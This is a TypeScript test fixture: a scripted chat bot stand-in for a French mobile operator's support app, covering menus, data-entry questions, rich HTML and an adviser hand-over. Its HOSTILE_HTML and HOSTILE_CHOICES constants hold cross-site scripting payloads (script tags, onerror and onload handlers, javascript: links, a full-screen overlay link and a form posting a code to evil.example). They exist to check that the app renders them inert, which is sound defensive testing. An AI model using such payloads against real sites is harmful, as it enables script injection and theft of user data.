/**
 * The bot of the chat stand-in: a script whose steps reach every action type and every kind of
 * value the app can be asked for, a rich and a hostile HTML message, and the adviser's hand-over.
 * A new conversation starts at the step its request names (by keywords), else at the menu; each
 * answer leads to the next step. A step is a bot message; the socket side stores and sends it.
 */
import { ADVISER, BOT, type ChatActionJson, type ChatChoiceJson, type ChatMessageJson } from './chat';

/** What a step sends: a bot (or adviser) message without its id, date and "seen". */
export type BotMessage = Omit<ChatMessageJson, '_id' | 'createdAt' | 'seen'>;

/** The customer's answer, as "sendMessage" carries it. */
export interface CustomerAnswer {
  message: string | null;
  choices: ChatChoiceJson[];
  file: { _id: string; original_name: string } | null;
}

export type VariableType = 'RIO' | 'DATE' | 'DATE_TIME' | 'CID' | 'PUK' | 'NUMBER' | 'TEL' | 'VELMORA_TEL' | 'TEXT';

const QUESTIONS: Record<VariableType, string> = {
  RIO: 'Indiquez votre RIO (appelez le 3179 depuis votre ligne actuelle) :',
  DATE: 'Quel jour souhaitez-vous venir en boutique ?',
  DATE_TIME: 'Quand souhaitez-vous être rappelé ?',
  CID: 'Quel est votre numéro client ?',
  PUK: 'Indiquez le code PUK de votre carte SIM :',
  NUMBER: 'Combien de lignes souhaitez-vous ajouter ?',
  TEL: 'Quel numéro à l’étranger souhaitez-vous appeler ?',
  VELMORA_TEL: 'Quel est votre numéro de mobile Velmora ?',
  TEXT: 'Décrivez votre demande en quelques mots :',
};

/** What the bot accepts for each kind (dates come as the app sends them). */
const ACCEPTED: Record<VariableType, RegExp> = {
  RIO: /^[A-Ea-e0-9][A-Za-z0-9][EPep][A-Za-z0-9]{6}[A-Za-z0-9+]{3}$/,
  DATE: /^\d{4}-\d{2}-\d{2}$/,
  DATE_TIME: /^\d{4}-\d{2}-\d{2}T\d{2}:\d{2}:\d{2}\.\d{3}Z$/,
  CID: /^[A-Za-z0-9]{3,4}$/,
  PUK: /^[0-9]{8}$/,
  NUMBER: /^[0-9]+$/,
  TEL: /^\+[0-9][0-9\s.-]{1,17}[0-9]$/,
  VELMORA_TEL: /^0\s*[67][0-9]{8}$/,
  TEXT: /\S/,
};

const choice = (id: string, display: string, value = id): ChatChoiceJson => ({ _id: `ch-${id}`, value, display });

/** The menu's choices, each the start of a step. */
export const MENU: Array<[ChatChoiceJson, string]> = [
  [choice('rio', 'Garder mon numéro (RIO)'), 'get:RIO'],
  [choice('boutique', 'Prendre rendez-vous en boutique'), 'get:DATE'],
  [choice('rappel', 'Être rappelé'), 'get:DATE_TIME'],
  [choice('compte', 'Retrouver mon compte'), 'get:CID'],
  [choice('puk', 'Débloquer ma carte SIM'), 'get:PUK'],
  [choice('lignes', 'Ajouter des lignes'), 'get:NUMBER'],
  [choice('etranger', 'Appeler l’étranger'), 'get:TEL'],
  [choice('mobile', 'Mon numéro de mobile'), 'get:VELMORA_TEL'],
  [choice('options', 'Choisir mes <b>options</b>'), 'options'],
  [choice('justificatif', 'Envoyer un justificatif'), 'file'],
  [choice('conseiller', 'Parler à un conseiller'), 'adviser'],
  [choice('tarifs', 'Nos tarifs'), 'rich'],
  [choice('autre', 'Autre demande'), 'get:TEXT'],
];

const OPTIONS = [
  choice('data', '<b>Internet mobile</b> illimité'),
  choice('intl', 'Appels vers l’<i>international</i>'),
  choice('5g', 'La <b>5G</b>'),
];

export const RICH_HTML =
  '<p>Nos <b>tarifs</b> sont sur <a href="https://www.velmora.fr/tarifs">velmora.fr</a>.<br>' +
  'Une question ? <a href="mailto:aide@velmora.fr">Écrivez-nous</a> ou appelez le <a href="tel:3179">3179</a>.</p>' +
  '<ul><li>Forfaits <i>sans engagement</i></li><li>Options <strong>à la carte</strong></li></ul>';

/** Everything a message of the server could try; the app must show it inert. */
export const HOSTILE_HTML =
  '<p>Bonjour<script>window.__chatHacked = "script"</script>' +
  '<img src="x" onerror="window.__chatHacked = \'img\'">' +
  ' <a href="javascript:window.__chatHacked=\'lien\'">cliquez ici</a>' +
  ' <a href="https://www.velmora.fr/aide" onclick="window.__chatHacked=\'onclick\'" style="position:fixed;inset:0">l’aide</a>' +
  '<iframe src="javascript:parent.__chatHacked=\'iframe\'"></iframe>' +
  '<form action="https://evil.example/"><input name="code" value="1234"><button>Envoyer</button></form>' +
  '<svg onload="window.__chatHacked=\'svg\'"></svg></p>';

export const HOSTILE_CHOICES = [
  choice('piege-oui', '<img src="x" onerror="window.__chatHacked=\'choix\'">Oui'),
  choice('piege-non', '<a href="javascript:window.__chatHacked=\'lien choix\'">Non</a>'),
];

/** The step a new conversation starts at, from the words of its request. */
const FIRST_STEPS: Array<[RegExp, string]> = [
  [/\brio\b|portabilit/i, 'get:RIO'],
  [/rendez-vous/i, 'get:DATE'],
  [/rappel/i, 'get:DATE_TIME'],
  [/num[ée]ro client/i, 'get:CID'],
  [/\bpuk\b/i, 'get:PUK'],
  [/combien de lignes/i, 'get:NUMBER'],
  [/[ée]tranger|international/i, 'get:TEL'],
  [/mon num[ée]ro de mobile/i, 'get:VELMORA_TEL'],
  [/options/i, 'options'],
  [/justificatif/i, 'file'],
  [/conseiller/i, 'adviser'],
  [/s[ée]curit[ée]/i, 'hostile'],
  [/tarifs/i, 'rich'],
];

export function firstStep(request: string): string {
  return FIRST_STEPS.find(([words]) => words.test(request))?.[1] ?? 'menu';
}

const action = (id: string, a: Omit<ChatActionJson, '_id'>): ChatActionJson => ({ _id: `a-${id}`, ...a });
const bot = (a: ChatActionJson): BotMessage => ({ author: BOT, action: a, replied: false });

/** The bot message of a step; `again` asks a question again after an answer it could not take. */
export function stepMessage(step: string, again = false): BotMessage {
  if (step.startsWith('get:')) {
    const type = step.slice(4) as VariableType;
    const question = (again ? 'Cette réponse ne convient pas. ' : '') + QUESTIONS[type];
    return bot(action(step, { message: question, action_type: 'get-data', variable_type: type, choices: [] }));
  }
  switch (step) {
    case 'menu':
      return bot(
        action(step, {
          message: 'Bonjour, je suis Vera, l’assistante Velmora. Que souhaitez-vous faire ?',
          action_type: 'rep-unique-choice',
          choices: MENU.map(([c]) => c),
        }),
      );
    case 'options':
      return bot(
        action(step, {
          message: 'Quelles options vous intéressent ? Vous pouvez en choisir plusieurs.',
          action_type: 'rep-multiple-choices',
          choices: OPTIONS,
        }),
      );
    case 'file':
      return bot(
        action(step, {
          message: 'Envoyez votre justificatif (un PDF ou une photo, 1 Mo au plus).',
          action_type: 'rep-simple',
          choices: [],
        }),
      );
    case 'adviser':
      return bot(
        action(step, {
          message: 'Voulez-vous être mis en relation avec un conseiller ?',
          action_type: 'rep-unique-choice',
          choices: [choice('oui', 'Oui', 'Oui'), choice('non', 'Non', 'Non')],
        }),
      );
    case 'rich':
      return bot(action(step, { message: RICH_HTML, action_type: 'rep-simple', choices: [] }));
    case 'hostile':
      return bot(action(step, { message: HOSTILE_HTML, action_type: 'rep-unique-choice', choices: HOSTILE_CHOICES }));
    case 'end-all':
      return bot(end(step, 'Merci, c’est noté. Puis-je vous aider autrement ?', [true, true, true]));
    case 'end-no-adviser':
      return bot(end(step, 'Très bien. Bonne journée !', [true, true, false]));
    case 'end-none':
      return bot(end(step, 'Merci, vos choix sont enregistrés. Un conseiller vous recontactera.', null));
    case 'human':
      return {
        author: ADVISER,
        message: 'Bonjour, je suis Camille, conseillère Velmora. Je reprends votre demande.',
      };
    default:
      return bot(action('thanks', { message: 'Merci pour votre message.', action_type: 'rep-simple', choices: [] }));
  }
}

function end(id: string, message: string, flags: [boolean, boolean, boolean] | null): ChatActionJson {
  return action(id, {
    message,
    action_type: 'end-conversation',
    choices: [],
    ...(flags ? { ask_new_question_button: flags[0], back_home_button: flags[1], contact_human_button: flags[2] } : {}),
  });
}

/**
 * The steps that follow an answer to `asked` (the step of the bot message it replies to, or null
 * for a message that replies to none). A value that does not fit is asked for again.
 */
export function nextSteps(asked: string | null, answer: CustomerAnswer): Array<{ step: string; again?: boolean }> {
  if (asked?.startsWith('get:')) {
    const type = asked.slice(4) as VariableType;
    const ok = answer.message !== null && ACCEPTED[type].test(answer.message.trim());
    return ok ? [{ step: 'end-all' }] : [{ step: asked, again: true }];
  }
  switch (asked) {
    case 'menu': {
      const picked = MENU.find(([c]) => answer.choices.some((a) => a._id === c._id));
      return [{ step: picked ? picked[1] : 'menu', again: !picked }];
    }
    case 'options':
      return [{ step: answer.choices.length > 0 ? 'end-none' : 'options' }];
    case 'file':
      return answer.file ? [{ step: 'thanks' }] : [{ step: 'file' }];
    case 'adviser':
      if (answer.choices.some((c) => c.value === 'Oui')) return [{ step: 'human' }];
      if (answer.choices.some((c) => c.value === 'Non')) return [{ step: 'end-no-adviser' }];
      return [{ step: 'adviser' }];
    default:
      return [{ step: 'thanks' }];
  }
}
